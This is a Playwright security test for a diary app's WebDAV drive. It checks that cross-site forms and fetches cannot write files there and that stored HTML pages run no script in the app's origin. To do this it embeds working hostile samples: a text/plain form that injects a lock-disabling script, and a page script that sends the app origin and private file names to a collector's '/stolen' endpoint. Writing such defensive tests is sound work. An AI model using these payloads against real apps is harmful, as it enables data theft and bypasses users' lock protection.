// A page of another site against the local server's drive, in Chromium that has signed in to /dav/
// once (it answers the drive's challenge by itself): its form and its script cannot write a file to
// the drive, and a page that is on the drive already runs no script in the app's origin when it is
// opened, so it cannot turn the app lock off, list the diary's files or send anything away.
import { existsSync, mkdirSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { expect, test } from '@playwright/test';
import { davAccount, davData } from '../playwright.config';

test.describe.configure({ mode: 'serial' });

const LOCK_KEY = 'CapacitorStorage.local_auth_fingerprint_status';
const folder = join(davData, 'files', 'origin-safety');
const onDrive = (name: string) => join(folder, name);

/** What a page on the drive would do if its script ran in the app's origin. */
const hostilePage = (collector: string) => `<!doctype html><meta charset="utf-8"><title>x</title>
<script>
localStorage.setItem(${JSON.stringify(LOCK_KEY)}, 'false');
new Image().src = ${JSON.stringify(collector)} + '/stolen?from=' + encodeURIComponent(location.origin);
navigator.storage.getDirectory().then(async (root) => {
  const names = [];
  for await (const [name] of root.entries()) names.push(name);
  new Image().src = ${JSON.stringify(collector)} + '/stolen?opfs=' + encodeURIComponent(names.join(','));
});
</script>`;

let attacker: Server;
let attackerUrl: string;
const received: string[] = [];

test.beforeAll(async () => {
  rmSync(folder, { recursive: true, force: true });
  mkdirSync(folder, { recursive: true });
  attacker = createServer((req, res) => {
    received.push(req.url ?? '');
    const app = `http://127.0.0.1:${process.env.E2E_PORT ?? 4510}`;
    if (req.url === '/form') {
      // the page of the attack: a form in text/plain whose body is a page, sent to the drive at once
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(`<!doctype html><meta charset="utf-8">
<form id="f" method="POST" enctype="text/plain" action="${app}/dav/origin-safety/x.html">
<input name="<script>localStorage.setItem('${LOCK_KEY}','false')</script><!--" value="-->"></form>
<script>
fetch('/loaded');
Promise.allSettled([
  fetch('${app}/dav/origin-safety/y.html', { method: 'PUT', credentials: 'include', body: '<p>written from another site</p>' }),
  fetch('${app}/dav/origin-safety/z.html', { method: 'POST', mode: 'no-cors', credentials: 'include', body: '<p>written from another site</p>' }),
]).then((results) => fetch('/scripts-done?' + results.map((r) => r.status).join(',')))
  .then(() => document.getElementById('f').submit());
</script>`);
      return;
    }
    res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  // another site than the app's 127.0.0.1: the same machine under its name
  attackerUrl = `http://localhost:${(attacker.address() as AddressInfo).port}`;
});

test.afterAll(async () => {
  await new Promise((resolve) => attacker.close(resolve));
  rmSync(folder, { recursive: true, force: true });
});

test('another site cannot write a page to the drive, by form or by script', async ({ browser, baseURL }) => {
  // the context answers the drive's challenge with the account, as a browser signed in to /dav/ once does
  const context = await browser.newContext({ baseURL, httpCredentials: { ...davAccount, username: davAccount.user } });
  const page = await context.newPage();

  const formAnswer = page.waitForResponse((r) => r.url().endsWith('/dav/origin-safety/x.html'));
  await page.goto(`${attackerUrl}/form`);
  const answer = await formAnswer;
  expect(received).toContain('/loaded');
  await expect.poll(() => received.some((url) => url.startsWith('/scripts-done'))).toBe(true);
  expect([403, 405]).toContain(answer.status());
  for (const name of ['x.html', 'y.html', 'z.html']) expect(existsSync(onDrive(name)), name).toBe(false);
  await context.close();
});

test('a page on the drive opened in the browser runs no script in the app origin', async ({ browser, baseURL }) => {
  writeFileSync(onDrive('x.html'), hostilePage(attackerUrl));
  const context = await browser.newContext({
    baseURL,
    acceptDownloads: true,
    httpCredentials: { ...davAccount, username: davAccount.user },
  });
  const page = await context.newPage();
  await page.goto('/__test');
  await page.waitForFunction(() => 'qimu' in window);
  await page.evaluate((key) => localStorage.setItem(key, '"yes"'), LOCK_KEY);
  received.length = 0;

  // as the attacker's link would open it: a top-level navigation in the app's origin
  const download = page.waitForEvent('download', { timeout: 10_000 }).catch(() => null);
  await page.goto('/dav/origin-safety/x.html').catch(() => undefined);
  const saved = await download;

  // the app's page again: the lock setting is as it was, and nothing reached the other site
  await page.goto('/__test');
  await page.waitForFunction(() => 'qimu' in window);
  expect(await page.evaluate((key) => localStorage.getItem(key), LOCK_KEY)).toBe('"yes"');
  expect(received.filter((url) => url.startsWith('/stolen'))).toEqual([]);

  // saved as a file, not shown as a page; and were it shown, in a sandbox of its own without script
  expect(saved).not.toBeNull();
  const headers = await page.request.get('/dav/origin-safety/x.html').then((r) => r.headers());
  expect(headers['content-security-policy']).toBe("sandbox; default-src 'none'");
  expect(headers['content-disposition']).toBe('attachment');
  expect(headers['x-content-type-options']).toBe('nosniff');
  await context.close();
});
